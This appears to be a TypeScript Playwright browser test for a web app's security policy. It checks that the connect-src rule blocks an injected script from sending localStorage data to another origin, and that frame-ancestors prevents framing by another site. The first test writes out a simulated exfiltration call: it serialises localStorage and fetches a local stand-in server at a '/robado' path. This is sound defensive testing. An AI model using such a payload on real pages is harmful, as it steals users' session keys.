// Browser journey: the page runs under its security policy, so a script that tries to send the
// stored key elsewhere is blocked (and the journey's violation check reports it), and the page
// refuses to be framed by another site.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, test } from 'node:test';
import type { Browser } from 'playwright-core';

import { startServerProcess } from '../server/test/support/process';
import { launchBrowser, newPhoneContext } from './support/browser';
import { signIn, webDir } from './support/session';

let server: Awaited<ReturnType<typeof startServerProcess>>;
let browser: Browser;
let elsewhere: Server;
let elsewhereOrigin: string;
const received: string[] = [];

before(async () => {
  server = await startServerProcess({ webDir });
  browser = await launchBrowser();
  // Another site on this machine: it would record whatever reached it.
  elsewhere = createServer((request, response) => {
    received.push(request.url ?? '');
    response.setHeader('Content-Type', 'text/html');
    response.end(`<iframe id="marco" src="${server.origin}/"></iframe>`);
  });
  await new Promise<void>((done) => elsewhere.listen(0, '127.0.0.1', done));
  elsewhereOrigin = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
});

after(async () => {
  await browser?.close();
  await server?.stop();
  await new Promise((done) => elsewhere?.close(done));
});

test('a script in the page cannot send the stored key to another address', async () => {
  const context = await newPhoneContext(browser, server.origin);
  const page = await context.newPage();
  await signIn(page, server, '5510000001', 'vendedor');
  const outcome = await page.evaluate(async (target) => {
    const leaked = JSON.stringify({ ...localStorage });
    try {
      await fetch(`${target}/robado?${encodeURIComponent(leaked)}`, { mode: 'no-cors' });
      return 'sent';
    } catch {
      return 'blocked';
    }
  }, elsewhereOrigin);
  assert.equal(outcome, 'blocked');
  assert.deepEqual(received, []);
  await assert.rejects(() => context.close(), /connect-src bloqueó/);
});

test('another site cannot show the page in a frame', async () => {
  const context = await browser.newContext();
  const page = await context.newPage();
  const refused = page.waitForEvent('console', (message) => /frame-ancestors/.test(message.text()));
  await page.goto(`${elsewhereOrigin}/`);
  await refused;
  const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
  assert.equal(await frame?.locator('#root').count(), 0);
  await context.close();
});
